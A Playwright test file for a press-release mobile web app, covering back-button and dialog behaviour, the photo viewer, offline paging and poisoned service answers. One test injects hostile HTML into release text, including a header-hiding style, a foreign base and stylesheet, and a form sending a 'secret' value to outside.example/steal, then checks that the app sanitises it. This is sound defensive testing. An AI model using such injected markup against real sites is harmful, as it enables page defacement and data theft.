// Hostile service markup, the back button with dialogs, the photo viewer left open, keys in the
// search box, offline paging, poisoned lookups, the message strip and taps across a screen change.
import { expect, test, type Page, type Route } from './fixtures.ts';
import { expectAxeClean, expectScreen, footerTab, messageStrip, rawParam, returningUser, shown, watchService, watchSystemBrowser } from './fixtures.ts';

/**
 * Locators are looked up again at each use, so these three follow the page as it is at that
 * moment. rows is bound to the active section, while the two dialogs are searched on the whole
 * page.
 */
const rows = (page: Page) => shown(page).locator('#divheightLight').getByRole('listitem');
const exitDialog = (page: Page) => page.getByRole('dialog', { name: 'KAVREL' });
const viewer = (page: Page) => page.getByRole('dialog', { name: 'Photo viewer' });

/**
 * Counts on the cookies stored before the test: without them the launch stops at the startup
 * screen, so the tests that clear them do not call this. Waiting for 20 rows means the first page
 * of the list is in place before a journey scrolls, taps or goes offline.
 */
async function home(page: Page): Promise<void> {
  await page.goto('/');
  await expectScreen(page, 'Highlights');
  await expect(rows(page)).toHaveCount(20);
}

/** Answers of one service method with their rows changed. */
async function rewrite(page: Page, method: string, change: (rows: Record<string, unknown>[]) => unknown): Promise<void> {
  // Only addresses under /service/ match; a request for the same method through /relay/ passes
  // unchanged. The route has to be set before the request it should change is made.
  await page.route(`**/service/${method}?*`, async (route: Route) => {
    const answer = await route.fetch();
    const body = (await answer.json()) as Record<string, unknown>;
    const result = body[`${method}Result`];
    // A result that is missing or not an array reaches change as an empty list, so the callback
    // can map without checking.
    const list = Array.isArray(result) ? (result as Record<string, unknown>[]) : [];
    // The status and headers of the real answer are kept and only the body is replaced. The new
    // body has the single result key, so other top-level fields of the answer are dropped.
    await route.fulfill({ response: answer, json: { [`${method}Result`]: change(list) } });
  });
}

/**
 * The pieces pair with the checks of the first test: the style would hide the header and turn the
 * body red, the drawing and the 600-letter word would push the page wider than a phone, and the
 * area spans 300 by 60, the full size given to the picture, so a tap near its corner falls on the
 * link.
 */
const hostile = [
  '<p>Read on.</p>',
  '<style>header, .app-header { display: none !important } body { background: red !important }</style>',
  '<link rel="stylesheet" href="https://outside.example/x.css"><base href="https://outside.example/">',
  '<form action="https://outside.example/steal" method="get"><input name="q" value="secret"><button id="hostile-send">Send</button></form>',
  '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="300" height="60" alt="map">',
  '<map name="m"><area id="hostile-area" href="https://outside.example/area" shape="rect" coords="0,0,300,60" alt="Outside"></map>',
  '<svg width="5000" height="200" role="img" aria-label="wide drawing"><rect width="5000" height="200" fill="#ccc"></rect></svg>',
  `<p>${'W'.repeat(600)}</p>`,
].join('');

// Cookies belong to the context and are set before any page loads. The two first-run tests below
// undo this with clearCookies before their first goto.
test.beforeEach(async ({ context }) => {
  await returningUser(context);
});

test('a release text with a style, a form, an image map, a huge drawing and a long word: the app stays itself and in place', async ({ page }) => {
  // The spread keeps the other fields of each row, so the detail screen still gets what else it
  // needs. The title opens with 300 letters without a space, a second case of text that cannot
  // wrap at a word.
  await rewrite(page, 'GetTopHighLightByID', (list) => list.map((r) => ({ ...r, Press_Release_Description: hostile, Press_Title: `${'T'.repeat(300)} title` })));
  // Works from the next page load on, so it has to come before home; otherwise window.opened would
  // not exist when the tap is checked.
  await watchSystemBrowser(page);
  await home(page);
  await rows(page).first().getByRole('link').click();
  await expectScreen(page, 'HighlightsDetail');
  const detail = shown(page);
  // Shows that the text has been put in place. Without this wait the counts of zero below would
  // also pass on a description that is still empty.
  await expect(detail.getByText('Read on.')).toBeVisible();

  // no form, no control, no style from the text; the header is still there
  await expect(detail.locator('.detail-description').locator('form, input, button, select, textarea, style, link, base')).toHaveCount(0);
  // Looks outside the description too: a style anywhere in the body, a link in the head or a base
  // element would act on the whole document, wherever it ended up.
  await expect(page.locator('body style, head link[href*="outside"], base')).toHaveCount(0);
  await expect(shown(page).locator('header').first()).toBeVisible();
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)');

  // nothing is wider than the phone
  const widths = await page.evaluate(() => ({ page: document.documentElement.scrollWidth, view: window.innerWidth }));
  expect(widths.page).toBeLessThanOrEqual(widths.view);
  const svg = await detail.locator('.detail-description svg').boundingBox();
  // A drawing without a box counts as infinitely wide, so one that is not displayed fails here
  // instead of passing as narrow.
  expect(svg?.width ?? Infinity).toBeLessThanOrEqual(widths.view);

  // a tap on the image map opens the system browser once; the app stays where it is
  const address = page.url();
  await detail.locator('.detail-description img[usemap]').click({ position: { x: 20, y: 20 } });
  // The list is compared whole, so two entries for one tap do not match. It is polled because the
  // click may return before the page has asked for the address.
  await expect.poll(() => page.evaluate(() => (window as unknown as { opened: string[] }).opened)).toEqual(['https://outside.example/area']);
  expect(page.url()).toBe(address);
  await expectScreen(page, 'HighlightsDetail');
  await expectAxeClean(page, 'a release with hostile markup');
});

test('back with the exit dialog open closes it and nothing else; the dialog opens on "NO"', async ({ page }) => {
  await home(page);
  await page.goBack();
  await expect(exitDialog(page)).toHaveCount(1);
  await expect(exitDialog(page).getByRole('button', { name: 'NO' })).toBeFocused();
  await expectAxeClean(page, 'the exit dialog');
  await page.goBack();
  await expect(exitDialog(page)).toHaveCount(0);
  await expectScreen(page, 'Highlights');
  // and the next press asks again, once
  await page.goBack();
  await expect(exitDialog(page)).toHaveCount(1);
  // The focus is not moved first, so Enter goes to the button the dialog itself focused. Had that
  // been the one that exits, the closing text looked for below would appear.
  await page.keyboard.press('Enter');
  await expect(exitDialog(page)).toHaveCount(0);
  await expect(page.getByText('KAVREL has closed.')).toHaveCount(0);
});

test('back under the exit dialog on another screen leaves that screen where it is', async ({ page }) => {
  await home(page);
  await shown(page).locator('#more').click();
  await shown(page).getByRole('list', { name: 'Main menu' }).getByRole('link', { name: 'Events', exact: true }).click();
  await expectScreen(page, 'events');
  await shown(page).locator('#more').click();
  // Here the dialog comes from the menu, not from a back press. The press that follows must be
  // used up by the dialog; if it also moved through the history, the events screen would be lost.
  await shown(page).getByRole('list', { name: 'Main menu' }).getByRole('button', { name: 'Exit' }).click();
  await expect(exitDialog(page)).toHaveCount(1);
  await page.goBack();
  await expect(exitDialog(page)).toHaveCount(0);
  await expectScreen(page, 'events');
});

test('back with the share panel open closes it and leaves the screen as it was', async ({ page }) => {
  await home(page);
  await footerTab(page, 'Events').click();
  await expectScreen(page, 'events');
  await shown(page).locator('#more').click();
  await shown(page).getByRole('list', { name: 'Main menu' }).getByRole('button', { name: 'Share this App' }).click();
  const share = page.getByRole('dialog', { name: 'Share' });
  await expect(share).toBeVisible();
  await expectAxeClean(page, 'the share panel');
  await page.goBack();
  await expect(share).toHaveCount(0);
  await expectScreen(page, 'events');
  // One press must not count twice, once for the panel and once as a wish to leave the app.
  await expect(exitDialog(page)).toHaveCount(0);
});

test('back or Escape with a list\'s own popup open closes it, gives the focus back, and does nothing else', async ({ page }) => {
  await home(page);
  const filter = shown(page).getByRole('button', { name: 'Filter' });
  await filter.click();
  const popup = shown(page).getByRole('dialog', { name: 'Filter' });
  await expect(popup).toBeVisible();
  await page.goBack();
  // toBeHidden also accepts an element that stays in the document unseen, whereas the exit dialog
  // is checked by count and has to be gone.
  await expect(popup).toBeHidden();
  await expect(exitDialog(page)).toHaveCount(0);
  await expect(filter).toBeFocused();
  await expectScreen(page, 'Highlights');

  const menuControl = shown(page).locator('#divheightLight .list-item').first().getByRole('button', { name: 'Item menu' });
  await menuControl.click();
  const menu = shown(page).getByRole('dialog', { name: 'Item menu' });
  await expect(menu).toBeVisible();
  await page.keyboard.press('Escape');
  await expect(menu).toBeHidden();
  await expect(exitDialog(page)).toHaveCount(0);
  await expect(menuControl).toBeFocused();
  // with no popup open, back is the app's own again
  await page.goBack();
  await expect(exitDialog(page)).toHaveCount(1);
});

test('Escape in the search box keeps its text and opens no dialog; only the clear control empties it', async ({ page }) => {
  await home(page);
  const box = shown(page).locator('#search-mini');
  await box.fill('forest');
  await box.press('Escape');
  await expect(box).toHaveValue('forest');
  await expect(exitDialog(page)).toHaveCount(0);
  await shown(page).locator('.clearbtn').click();
  await expect(box).toHaveValue('');
});

test('the photo viewer: a wheel over it scrolls nothing, and leaving the gallery with it open leaves the arrow keys alone', async ({ page }) => {
  // Listens from this call on, so it is set up before the gallery is first asked for.
  const gallery = watchService(page, 'GetGallery');
  await home(page);
  await footerTab(page, 'Photos').click();
  await expectScreen(page, 'Photos');
  const tiles = shown(page).locator('#box-container').getByRole('button', { name: /^View full screen: / });
  await expect(tiles).toHaveCount(6);
  // complete is also true for a picture that failed to load; a naturalWidth above zero tells the
  // two apart.
  await expect.poll(() => tiles.first().evaluate((b) => [...b.querySelectorAll('img')].every((i) => i.complete && i.naturalWidth > 0))).toBe(true);
  await tiles.first().click();
  await expect(viewer(page)).toBeVisible();
  // Taken once the viewer is open, so the requests that filled the gallery are already counted and
  // a higher number later can only come from the time of the wheel turns.
  const requests = gallery.urls.length;
  // Wheel input goes to whatever lies under the pointer, so the pointer is first put over the
  // viewer.
  await page.mouse.move(195, 420);
  for (let i = 0; i < 5; i++) await page.mouse.wheel(0, 1200);
  // That nothing happens cannot be polled for; the pause gives a scroll or a request time to show
  // itself.
  await page.waitForTimeout(600);
  expect(await page.evaluate(() => window.scrollY)).toBe(0);
  expect(gallery.urls.length).toBe(requests);

  // leave with the viewer open, then type in the search box of the releases
  await page.goBack();
  // Unlike the dialogs and popups above, the open viewer does not use up the press: a single back
  // leads to the releases.
  await expectScreen(page, 'Highlights');
  const box = shown(page).locator('#search-mini');
  await box.fill('abc');
  await box.press('ArrowLeft');
  await box.press('ArrowLeft');
  await box.type('X');
  // The caret stands after "abc", two steps left put it after "a", and X goes in there. If a key
  // handler left over from the viewer swallowed the arrows, the text would read "abcX".
  await expect(box).toHaveValue('aXbc');
});

test('offline scroll-stops skip no page: back online, the next scroll asks for page 2', async ({ page, context }) => {
  const list = watchService(page, 'GetTopHighLightSearch');
  await home(page);
  await context.setOffline(true);
  for (let i = 0; i < 3; i++) {
    await page.mouse.wheel(0, 4000);
    await page.waitForTimeout(400);
    // Moves away from the end again, so that the next wheel turn is a new arrival there and not a
    // scroll that goes nowhere.
    await page.mouse.wheel(0, -200);
    await page.waitForTimeout(400);
  }
  await expect(messageStrip(page)).toHaveText('Please check your internet connection.');
  await context.setOffline(false);
  await page.mouse.wheel(0, 4000);
  await expect(rows(page)).toHaveCount(40);
  // The watcher also sees requests that fail, so the list shows that the offline stops sent none.
  // Had each of the three moved the page number on, the scroll after reconnecting would have asked
  // for 5 instead of 2.
  expect(list.urls.map((u) => rawParam(u, 'StartIndex'))).toEqual(['1', '2']);
});

test('the message strip leaves the Filter control usable', async ({ page }) => {
  await home(page);
  // Searching with an empty box is the quick way to bring up the strip.
  await shown(page).locator('.searchbtn').first().click();
  await expect(messageStrip(page)).toHaveText('Please Enter word for Search');
  const filter = shown(page).getByRole('button', { name: 'Filter' });
  await expect(filter).toBeVisible();
  // A Playwright click waits until the control itself would receive it, so a strip lying over the
  // Filter button would make this time out.
  await filter.click();
  await expect(shown(page).getByRole('dialog', { name: 'Filter' })).toBeVisible();
});

test('a first-run region list answered empty is not kept: after a new launch the filter lists the regions', async ({ page, context }) => {
  await context.clearCookies();
  await page.route('**/service/GetAllRegion?*', (route) => route.fulfill({ json: { GetAllRegionResult: [{ RegionId: null, RegionName: null }] } }));
  await page.goto('/');
  await expectScreen(page, 'startup');
  // The ministries arriving shows that the screen has begun to fill its selects, so the single
  // region option below is less likely to be just an early reading.
  await expect(shown(page).locator('#ddlMinistry option')).not.toHaveCount(1);
  await expect(shown(page).locator('#ddlRegion option')).toHaveCount(1);
  // getItem gives null only when the key is absent; a stored empty list would come back as a
  // string.
  expect(await page.evaluate(() => localStorage.getItem('SetAllRegion'))).toBeNull();

  // the service mends; the user tries again
  await page.unroute('**/service/GetAllRegion?*');
  await page.goto('/');
  await expectScreen(page, 'startup');
  const screen = shown(page);
  await expect(screen.locator('#ddlRegion option')).not.toHaveCount(1);
  await screen.locator('#ddlRegion').selectOption({ index: 1 });
  // The languages fill after a region is chosen, so the order region, wait, language has to stay.
  await expect(screen.locator('#ddlLang option')).not.toHaveCount(1);
  await screen.locator('#ddlLang').selectOption({ index: 1 });
  await screen.locator('#btnStartup').click();
  await expectScreen(page, 'Highlights');

  await page.goto('/');
  await expectScreen(page, 'Highlights');
  await shown(page).getByRole('button', { name: 'Filter' }).click();
  const popup = shown(page).getByRole('dialog', { name: 'Filter' });
  // Looked up inside the popup because the startup screen uses the same id for its own select.
  await expect(popup.locator('#ddlRegion option')).not.toHaveCount(1);
});

test('a second tap on "Proceed" while the releases load does not open the first release', async ({ page, context }) => {
  await context.clearCookies();
  await page.goto('/');
  await expectScreen(page, 'startup');
  const screen = shown(page);
  await expect(screen.locator('#ddlRegion option')).not.toHaveCount(1);
  await screen.locator('#ddlRegion').selectOption({ index: 1 });
  await expect(screen.locator('#ddlLang option')).not.toHaveCount(1);
  await screen.locator('#ddlLang').selectOption({ index: 1 });
  // the releases answer late, so the page is held while the list is made
  await page.route('**/{service,relay}/GetTopHighLightSearch?*', async (route) => {
    // Longer than the 400 ms between the two taps, so the second is sent while the answer is still
    // outstanding.
    await new Promise((r) => setTimeout(r, 1500));
    await route.continue();
  });
  // Measured before the first tap, since the button may be gone once the screen changes.
  const box = await screen.locator('#btnStartup').boundingBox();
  if (!box) throw new Error('no Proceed');
  const x = box.x + 80;
  // Raw input skips the checks a locator click makes first, which would need answers from a page
  // that is being held.
  const cdp = await context.newCDPSession(page);
  // a tap carries the time it was made, as the device's input does
  const tap = async (y: number, timestamp = Date.now() / 1000) => {
    // The timestamp is in seconds, so the release follows the press by 50 ms. The default is
    // worked out anew at each call.
    await cdp.send('Input.dispatchMouseEvent', { type: 'mousePressed', x, y, button: 'left', clickCount: 1, timestamp });
    await cdp.send('Input.dispatchMouseEvent', { type: 'mouseReleased', x, y, button: 'left', clickCount: 1, timestamp: timestamp + 0.05 });
  };
  // Not awaited: on a held page the promise may settle late, and the second tap would then come
  // after the wait it is meant to fall into.
  const first = tap(box.y + box.height / 2);
  await page.waitForTimeout(400);
  // a second tap on the button while the page is held, delivered when it is free again, where
  // a release comes to lie
  const second = tap(box.y + box.height - 8, Date.now() / 1000);
  await Promise.all([first, second]);
  await expectScreen(page, 'Highlights');
  await expect(rows(page)).toHaveCount(20);
  // A detail screen opened by the late tap could follow the first check, so the screen is checked
  // again after a pause.
  await page.waitForTimeout(300);
  await expectScreen(page, 'Highlights');
});

test('the release image share hands the picture to the browser\'s share sheet as a file', async ({ page }) => {
  // Runs before the app's own scripts, so the app finds these two functions whenever it looks for
  // share support.
  await page.addInitScript(() => {
    const shared: Array<{ files: string[]; url: string | null }> = [];
    (window as unknown as { shared: typeof shared }).shared = shared;
    Object.assign(navigator, {
      canShare: (data: ShareData) => !data.files || data.files.every((f) => f.type.startsWith('image/')),
      share: (data: ShareData) => {
        // Files are noted as text, such as "a.png image/png true", because page.evaluate hands
        // back serialized values. The last word tells whether the file has any bytes.
        shared.push({ files: (data.files ?? []).map((f) => `${f.name} ${f.type} ${f.size > 0}`), url: data.url ?? null });
        return Promise.resolve();
      },
    });
  });
  await home(page);
  const withImage = shown(page).locator('#divheightLight .list-item').first();
  await withImage.getByRole('link').click();
  await expectScreen(page, 'HighlightsDetail');
  const share = shown(page).locator('.share-image');
  await expect(share).toBeVisible();
  await share.click();
  // One entry means one call to share. The pattern leaves the file name open and takes types with
  // a plus sign, such as image/svg+xml; url null means no address went along with the picture.
  await expect.poll(() => page.evaluate(() => (window as unknown as { shared: unknown[] }).shared)).toEqual([
    { files: [expect.stringMatching(/ image\/[\w+]+ true$/)], url: null },
  ]);
});

test('three back presses taken at once stay in the app: each is a press of its own', async ({ page }) => {
  await home(page);
  await footerTab(page, 'Events').click();
  await expectScreen(page, 'events');
  const origin = new URL(page.url()).origin;
  // as a page held by a request delivers the presses made meanwhile
  await page.evaluate(() => {
    // history.back returns at once and the move happens later, so the three calls are made before
    // the app can answer the first.
    history.back();
    history.back();
    history.back();
  });
  await page.waitForTimeout(800);
  // A press that went past the app's first entry would land on a page of another origin.
  expect(new URL(page.url()).origin).toBe(origin);
  await expect(page.locator('section.screen.active')).toHaveCount(1);
  // back to the home list, its exit dialog, and that dialog closed again
  await expectScreen(page, 'Highlights');
  await expect(exitDialog(page)).toHaveCount(0);
  // A fourth press must open the dialog again, which shows that the burst did not use up the app's
  // hold on the back button.
  await page.goBack();
  await expect(exitDialog(page)).toHaveCount(1);
});
